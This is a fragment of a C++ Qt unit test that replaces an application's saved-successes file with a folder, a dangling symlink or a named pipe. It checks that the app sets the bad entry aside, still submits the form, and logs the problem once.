        { "a folder", [&] { return QDir().mkdir(keptFile); }, ".damaged",
            [](const QFileInfo& aside) { return aside.isDir(); } },
        { "a link to nothing", [&] { return QFile::link(folder.filePath(QStringLiteral("nowhere")), keptFile); },
            ".damaged-2", [](const QFileInfo& aside) { return aside.isSymLink(); } },
        { "a pipe", [&] { return ::mkfifo(QFile::encodeName(keptFile).constData(), 0600) == 0; }, ".damaged-3",
            [](const QFileInfo& aside) { return aside.exists() && !aside.isFile() && !aside.isDir(); } },
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        ASSERT_TRUE(c.make());
        load();
        doubleClick(4);
        waitForFilledPage(address);
        sendForm();
        load(); // a later start, which reads the file again

        EXPECT_TRUE(posted());
        EXPECT_EQ(historyRows(), 1);
        EXPECT_EQ(submissionDates(4), 1);
        EXPECT_TRUE(c.isIt(QFileInfo(keptFile + QLatin1String(c.aside)))) << "put aside as " << c.aside;
        EXPECT_FALSE(QFileInfo(keptFile).exists() || QFileInfo(keptFile).isSymLink());

        forgetSuccesses();
    }
    EXPECT_TRUE(messages.shown.isEmpty()) << messages.shown.join(QLatin1Char('\n')).toStdString();
    EXPECT_EQ(QString::fromUtf8(folder.read(ErrorLog::fileName())).count(QStringLiteral("The file of kept successes")),
        std::size(cases))
        << "told once each";
}

} // namespace
